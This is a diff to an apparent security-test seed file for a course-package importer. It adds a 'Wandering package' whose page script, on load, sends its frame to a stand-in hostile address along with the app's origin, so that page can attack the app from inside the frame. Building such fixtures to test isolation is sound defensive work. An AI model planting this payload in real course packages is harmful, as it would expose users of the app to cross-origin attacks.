@@ -2,6 +2,7 @@
 // keeps of it.
 import { constants as zlibConstants, crc32, deflateRawSync } from 'node:zlib';
 import { strToU8, zipSync, type Zippable } from 'fflate';
+import { FRAMING_NEST_PATH } from '../routes/framing-nest';
 import { CourseBuilder, COURSE_DEMO_TIME, type Course } from './courses';
 import type { StoredFile } from './files';
 import { ROLES } from './profiles';
@@ -18,6 +19,7 @@ export const PACKAGE_CONTEXTS = {
   notXml: 404,
   leaving: 405,
   probe: 406,
+  wander: 407,
 } as const;
 
 const STUDENT = 3;
@@ -256,6 +258,32 @@ function probeArchive(collector: string): Uint8Array {
   });
 }
 
+/**
+ * A package whose page, once shown, navigates its own frame to a hostile page of another origin, which then goes
+ * after the app's pages from inside the package's frame.
+ *
+ * @param nest The hostile page's address (its query gets the app's origin, which the package page reads from its own
+ *   address).
+ */
+function wanderingArchive(nest: string): Uint8Array {
+  const script =
+    `window.addEventListener('load', () => setTimeout(() => {` +
+    ` location.href = ${JSON.stringify(nest)} + '?app=' + encodeURIComponent(location.protocol + '//' + location.host);` +
+    ` }, 300));`;
+  return zipSync({
+    'imsmanifest.xml': strToU8(
+      manifest(
+        '      <item identifier="I" identifierref="R"><title>Wander</title></item>',
+        '    <resource identifier="R" href="index.html"/>',
+      ),
+    ),
+    'index.html': strToU8(
+      `<!DOCTYPE html><html><head><meta charset="utf-8"><title>Wander</title></head>` +
+        `<body><h1>Wander</h1><p>Off we go.</p><script>${script}</script></body></html>`,
+    ),
+  });
+}
+
 function archiveFile(contextid: number, filename: string, content: () => Buffer | Uint8Array): StoredFile {
   const file: StoredFile = {
     contextid,
@@ -321,6 +349,10 @@ export function seedPackages(data: SeedData, collector: string): Course {
   add('Broken manifest', c.notXml, 'broken.zip', notXmlArchive);
   add('Package leaving its folder', c.leaving, 'leaving.zip', leavingArchive);
   add('Probing package', c.probe, 'probe.zip', () => probeArchive(collector));
+  // Another site than the app's and the stand-in's own address: the stand-in's host under another name.
+  const nest = new URL(FRAMING_NEST_PATH, collector);
+  if (nest.hostname === '127.0.0.1') nest.hostname = 'localhost';
+  add('Wandering package', c.wander, 'wander.zip', () => wanderingArchive(nest.href));
   build.enrol(course.id, STUDENT, ROLES.student);
   build.enrol(course.id, TEACHER, ROLES.editingteacher);
   return course;
